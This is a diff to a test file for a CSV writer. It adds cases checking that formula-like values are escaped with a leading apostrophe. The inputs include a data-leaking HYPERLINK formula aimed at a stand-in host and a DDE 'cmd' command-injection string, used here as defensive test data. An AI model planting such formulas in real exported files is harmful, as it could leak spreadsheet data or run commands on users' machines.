@@ -100,13 +100,22 @@ describe('comma-separated text', () => {
     ['cr\rhere', '"cr\rhere"'],
     ["it's; fine", "it's; fine"],
     ['ñandú', 'ñandú'],
+    // Texts a spreadsheet would run as a formula stay text, quoted with a leading apostrophe.
+    ['=1+1', `"'=1+1"`],
+    ['=HYPERLINK("http://x/?"&A1,"y")', `"'=HYPERLINK(""http://x/?""&A1,""y"")"`],
+    ['@SUM(A1)', `"'@SUM(A1)"`],
+    ["+cmd|' /C calc'!A0", `"'+cmd|' /C calc'!A0"`],
+    ['-2', `"'-2"`],
+    ['\tx', `"'\tx"`],
+    ['\rx', `"'\rx"`],
+    ['a=1', 'a=1'],
   ])('writes %j as %j', (value, field) => {
     expect(toCsv(['h'], [[value]])).toBe(`h\r\n${field}\r\n`);
   });
 
   it('writes numbers in their shortest text, booleans as words and nothing for null', () => {
-    expect(toCsv(['a', 'b', 'c', 'd', 'e', 'f'], [[0.1 + 0.2, Number.NaN, true, false, null, undefined]])).toBe(
-      'a,b,c,d,e,f\r\n0.30000000000000004,NaN,true,false,,\r\n',
+    expect(toCsv(['a', 'b', 'c', 'd', 'e', 'f', 'g'], [[0.1 + 0.2, Number.NaN, true, false, null, undefined, -2.5]])).toBe(
+      'a,b,c,d,e,f,g\r\n0.30000000000000004,NaN,true,false,,,-2.5\r\n',
     );
   });
 
